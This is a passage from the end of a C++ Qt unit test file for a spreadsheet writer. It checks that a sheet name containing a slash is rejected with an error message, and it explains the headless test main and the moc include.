        // Excel allows no slash in a sheet name. The constructor returns nothing, so the refusal
        // shows at the first writeRow, with the reason in error().
        QVERIFY(!writer.writeRow({u"x"_qs}));
        QVERIFY(writer.error().contains(u"不能用"_qs));
    }
};

// The guiless main sets up only a QCoreApplication, so the tests run without a display. The moc
// output is included below because the Q_OBJECT class is defined in this source file and not in a
// header.
QTEST_GUILESS_MAIN(SheetTest)
#include "test_sheet.moc"
